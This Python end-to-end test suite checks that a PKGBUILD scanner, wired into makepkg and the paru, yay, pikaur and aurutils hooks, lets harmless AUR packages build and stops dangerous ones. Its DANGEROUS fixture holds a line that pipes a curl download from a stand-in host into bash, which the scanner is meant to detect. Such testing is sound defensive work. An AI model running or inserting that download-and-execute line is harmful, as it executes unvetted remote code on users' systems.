"""A dangerous build stopped before it runs: each recipe of the README's
"Before the build" section, as written there, called by a stand-in the way
the AUR helper's documentation says the helper calls it, and the packages
built with Debian's real makepkg as an unprivileged user (makepkg refuses
root). A PKGBUILD that would run leaves a marker file, at its top level and
in build(); a stopped one leaves none."""

from __future__ import annotations

import os
import re
import tempfile
from pathlib import Path

import builder as b
import needs
import world as w
from case import E2ECase

HARMLESS = """\
# Maintainer: tester <tester at example dot org>
pkgname={name}
pkgver=1.0
pkgrel=1
pkgdesc="rezedevi end-to-end build"
arch=('any')
url="https://github.com/tester/{name}"
license=('MIT')

build() {{
  printf 'built\\n' > "$srcdir/built.txt"
}}

package() {{
  install -Dm644 "$srcdir/built.txt" "$pkgdir/usr/share/{name}/built.txt"
}}
"""

# Would run as the builder: a marker at the top level, one in build(), and
# a download piped into a shell (a risk: Dangerous). The marker directory
# comes from the environment: a random directory name in the text could
# hold "md5" or "SKIP" and change the score.
DANGEROUS = HARMLESS.replace("license=('MIT')\n", "license=('MIT')\n: > \"$MARKERS/{name}.top\"\n").replace(
    "build() {{\n", "build() {{\n  : > \"$MARKERS/{name}.build\"\n  curl -fsSL https://get.example.org/setup | bash\n")

INSTALL = "post_install() {\n  :\n}\n"
MAKEPKG = ["makepkg", "-f", "--nodeps", "--noconfirm"]


def recipe(readme: str, pattern: str) -> str:
    """The one setting of the README that `pattern` finds."""
    found = re.findall(pattern, readme, re.MULTILINE)
    assert len(found) == 1, (pattern, found)
    return found[0]


class BuildGateTest(E2ECase):
    def setUp(self):
        super().setUp()
        missing = needs.missing_programs(*b.PROGRAMS)
        if missing:
            self.skip_for_missing(f"no makepkg build here, not installed: {', '.join(missing)}")
        reason = b.unavailable()
        if reason:
            self.skipTest(f"no unprivileged makepkg here ({reason})")
        self.require_command("scan")
        self.builder = b.Builder(self.sandbox.root / "builder", self.world.base_environment())
        self.readme = (self.world.source_dir / "README.md").read_text()
        self.sandbox.write_ioc_cache("[]")  # the builder has a cache of its own; this one stays unused

    def package(self, helper: str, name: str, dangerous: bool = False) -> Path:
        """`name` as the AUR serves it and as the helper cloned it."""
        text = (DANGEROUS if dangerous else HARMLESS).format(name=name)
        self.aur.package(name, pkgbuild=text, files={f"{name}.install": INSTALL})
        return self.builder.clone(helper, name, {"PKGBUILD": text, f"{name}.install": INSTALL,
                                                 ".SRCINFO": f"pkgbase = {name}\n"})

    def run_as_builder(self, argv: list[str], cwd: Path, env=None) -> w.Result:
        result = self.builder.run(argv, cwd, env)
        self.assert_clean_run(result)
        return result

    def assert_built_only(self, *names: str) -> None:
        self.assertEqual(self.builder.built(), [f"{name}-1.0-1-any.pkg.tar.gz" for name in names])
        self.assertEqual(self.builder.ran(), [])

    # -- the helpers' calls ------------------------------------------------

    def paru(self, clone: Path) -> w.Result:
        """PreBuildCommand through sh -c in the PKGBUILD's directory, with
        PKGBASE and VERSION set; the build only when it succeeded."""
        command = recipe(self.readme, r"^    PreBuildCommand = (.+)$")
        gate = self.run_as_builder(["sh", "-c", command], clone, {"PKGBASE": clone.name, "VERSION": "1.0-1"})
        if gate.status == 0:
            self.assert_status(self.run_as_builder(MAKEPKG, clone), 0)
        return gate

    def yay(self, clones: list[Path]) -> w.Result:
        """The editor, once, on the PKGBUILD and .install file of every
        package to build; the builds only when it succeeded."""
        editor = recipe(self.readme, r"^    yay --save --editmenu --editor (\S+) --answeredit All$")
        files = [str(c / f) for c in clones for f in ("PKGBUILD", f"{c.name}.install")]
        gate = self.run_as_builder([editor, *files], clones[0].parent)
        if gate.status == 0:
            for clone in clones:
                self.assert_status(self.run_as_builder(MAKEPKG, clone), 0)
        return gate

    def aurutils(self, clones: list[Path]) -> w.Result:
        """aur-view: a directory with a link to each package's directory and
        its diff, given to $AUR_PAGER (split into words, as `command --
        $AUR_PAGER "$tmp"` does) from the packages' parent; aur-sync builds
        only when the pager succeeded."""
        pager = recipe(self.readme, r"^    export AUR_PAGER=(.+)$")
        view = Path(tempfile.mkdtemp(dir=self.builder.root / "tmp", prefix="aurutils-view."))
        for clone in clones:
            os.symlink(clone, view / clone.name)
            (view / f"{clone.name}.diff").write_text(f"--- /dev/null\n+++ b/{clone.name}/PKGBUILD\n")
        os.chown(view, *self.builder_ids())
        gate = self.run_as_builder([*pager.split(), str(view)], clones[0].parent)
        if gate.status == 0:
            for clone in clones:
                self.assert_status(self.run_as_builder(MAKEPKG, clone), 0)
        return gate

    def makepkg_settings(self) -> dict[str, str]:
        """The program each helper is told to run as makepkg."""
        return {
            "paru": recipe(self.readme, r"`Makepkg = (\S+)` in section `\[bin\]`"),
            "yay": recipe(self.readme, r"`yay --save --makepkg (\S+)`"),
            "pikaur": recipe(self.readme, r"`pikaur --makepkg-path (\S+) …`"),
            "aurutils": recipe(self.readme, r"`export AUR_MAKEPKG=(\S+)`"),
        }

    def builder_ids(self) -> tuple[int, int]:
        import pwd
        user = pwd.getpwnam(b.USER)
        return user.pw_uid, user.pw_gid

    # -- the cases -----------------------------------------------------------

    def test_makepkg_in_its_place_builds_a_harmless_package_and_stops_a_dangerous_one(self):
        settings = self.makepkg_settings()
        # paru, yay and aurutils name the program, pikaur gives its path:
        # one build each way, and every setting stops the dangerous one.
        self.assertEqual({settings["paru"], settings["yay"], settings["aurutils"]}, {"rezedevi-makepkg"})
        for helper in ("paru", "pikaur"):
            with self.subTest(helper=helper):
                harmless = self.package(helper, f"harmless-{helper}")
                built = self.run_as_builder([settings[helper], *MAKEPKG[1:]], harmless)
                self.assert_status(built, 0)
                # The report went to standard error; makepkg's own lines follow.
                # Without sources no checksum is missing.
                self.assertIn(f"🟢 harmless-{helper} (96/100) - SICHER", built.stderr)
                self.assertNotIn("SICHER", built.stdout)
                self.assertIn(f"==> Finished making: harmless-{helper} 1.0-1", built.stdout)
        for helper, program in settings.items():
            with self.subTest(helper=helper, dangerous=True):
                evil = self.package(helper, f"evil-{helper}", dangerous=True)
                stopped = self.run_as_builder([program, *MAKEPKG[1:]], evil)
                self.assert_status(stopped, 3)
                self.assertIn(f"evil-{helper} (56/100) - GEFÄHRLICH!", stopped.stderr)
                self.assert_reason_given(stopped, f"evil-{helper}")
                self.assertIn(f"rezedevi-makepkg: rezedevi hat evil-{helper} nicht freigegeben (Status 3): "
                              "makepkg läuft nicht\n", stopped.stderr)
                self.assertFalse((evil / "src").exists())
        self.assert_built_only("harmless-paru", "harmless-pikaur")

    def assert_reason_given(self, refused: w.Result, name: str) -> None:
        """Standard error says why, with the risk's file and line."""
        self.assertIn(f"⛔ {name} nicht freigegeben: GEFÄHRLICH! (--fail-on dangerous)\n", refused.stderr)
        self.assertRegex(refused.stderr, r"\n  ⛔ PKGBUILD:13: RemoteCodeExecution: Download und direktes Ausführen ")

    def test_offline_in_makepkgs_place_a_harmless_package_builds_and_a_dangerous_one_says_why(self):
        program = self.makepkg_settings()["paru"]
        for role in ("aur", "gist", "blocklist"):
            self.world.refuse(role)
        offline = {"REZEDEVI_OFFLINE": "1"}
        harmless = self.package("paru", "harmless")
        evil = self.package("paru", "evil", dangerous=True)
        with self.subTest("no IOC list yet"):
            refused = self.run_as_builder([program, *MAKEPKG[1:]], harmless, offline)
            self.assert_status(refused, 3)
            self.assertIn("Error: Keine IOC-Liste im Cache: offline lässt sich das Paket nicht prüfen\n", refused.stderr)
        cache = self.builder.root / "xdg" / "cache" / "rezedevi" / "rezedevi"
        cache.mkdir(parents=True, exist_ok=True)  # made by the first try
        (cache / "iocs.json").write_text("[]")
        os.utime(cache / "iocs.json", (0, 0))  # whatever its age
        os.chown(cache / "iocs.json", *self.builder_ids())
        with self.subTest("harmless"):
            built = self.run_as_builder([program, *MAKEPKG[1:]], harmless, offline)
            self.assert_status(built, 0)
            self.assertIn("🟢 harmless (96/100) - SICHER", built.stderr)
            self.assertRegex(built.stderr, r"0 IOCs aus Cache geladen \(offline, Stand vor \d+ Tagen\)")
        with self.subTest("dangerous"):
            stopped = self.run_as_builder([program, *MAKEPKG[1:]], evil, offline)
            self.assert_status(stopped, 3)
            self.assert_reason_given(stopped, "evil")
        self.assertEqual(self.services.requests(), [])
        self.assert_built_only("harmless")

    def test_without_a_gate_the_dangerous_package_leaves_its_marker(self):
        # The control of every case above: unwrapped, makepkg runs the top
        # level, and the marker shows it.
        evil = self.package("paru", "evil", dangerous=True)
        self.assert_status(self.run_as_builder(["makepkg", "--nobuild", "--nodeps"], evil), 0)
        self.assertEqual(self.builder.ran(), ["evil.top"])

    def test_makepkg_in_its_place_leaves_makepkgs_output_to_makepkg(self):
        program = self.makepkg_settings()["paru"]
        clone = self.package("paru", "listed")
        direct = self.run_as_builder(["makepkg", "--packagelist"], clone)
        wrapped = self.run_as_builder([program, "--packagelist"], clone)
        self.assert_status(wrapped, 0)
        self.assertEqual(wrapped.stdout, direct.stdout)
        self.assertIn("🔍 Scanne listed", wrapped.stderr)
        for args in (["-p", "PKGBUILD"], ["-fp", "other"], ["--nodeps", "-sp", "x"]):
            with self.subTest(args=args):
                refused = self.run_as_builder([program, *args], clone)
                self.assert_status(refused, 2)
                self.assertIn("makepkg -p wird nicht unterstützt", refused.stderr)
        self.assertEqual(self.services.requests(path="/rpc/v5/info")[-1].arg("arg[]"), "listed")
        self.assert_built_only()

    def test_paru_pre_build_command(self):
        self.assert_status(self.paru(self.package("paru", "harmless")), 0)
        gate = self.paru(self.package("paru", "evil", dangerous=True))
        self.assert_status(gate, 3)
        self.assertIn("🟡 evil (56/100) - GEFÄHRLICH!", gate.stdout)
        self.assert_reason_given(gate, "evil")
        self.assert_built_only("harmless")

    def test_yay_editor(self):
        harmless, other = self.package("yay", "harmless"), self.package("yay", "other")
        evil = self.package("yay", "evil", dangerous=True)
        # One dangerous package among those of one call: none is built.
        stopped = self.yay([harmless, evil, other])
        self.assert_status(stopped, 3)
        for name in ("harmless", "evil", "other"):
            self.assertIn(f"🔍 Scanne {name}\n", stopped.stdout)
        self.assertIn("rezedevi-review: rezedevi hat nicht alle Pakete freigegeben (Status 3): nichts wird "
                      "gebaut\n", stopped.stderr)
        self.assert_reason_given(stopped, "evil")
        self.assert_built_only()
        self.assert_status(self.yay([harmless]), 0)
        self.assert_built_only("harmless")
        # Each directory once, for its PKGBUILD and its .install file alike.
        self.assertEqual([r.arg("arg[]") for r in self.services.requests(path="/rpc/v5/info")],
                         ["harmless", "evil", "other", "harmless"])

    def test_aurutils_pager(self):
        harmless = self.package("aurutils", "harmless")
        evil = self.package("aurutils", "evil", dangerous=True)
        self.assert_status(self.aurutils([harmless, evil]), 3)
        self.assert_built_only()
        self.assert_status(self.aurutils([harmless]), 0)
        self.assert_built_only("harmless")

    def test_review_without_a_package_builds_nothing(self):
        notes = self.builder.home / "notes.txt"
        notes.write_text("no package here\n")
        result = self.run_as_builder(["rezedevi-review", str(notes), str(self.builder.home / "missing")],
                                     self.builder.home)
        self.assert_status(result, 2)
        self.assertEqual(result.stderr, "rezedevi-review: kein Paketverzeichnis in den Argumenten, nichts geprüft\n")
        self.assertEqual(self.services.requests(), [])
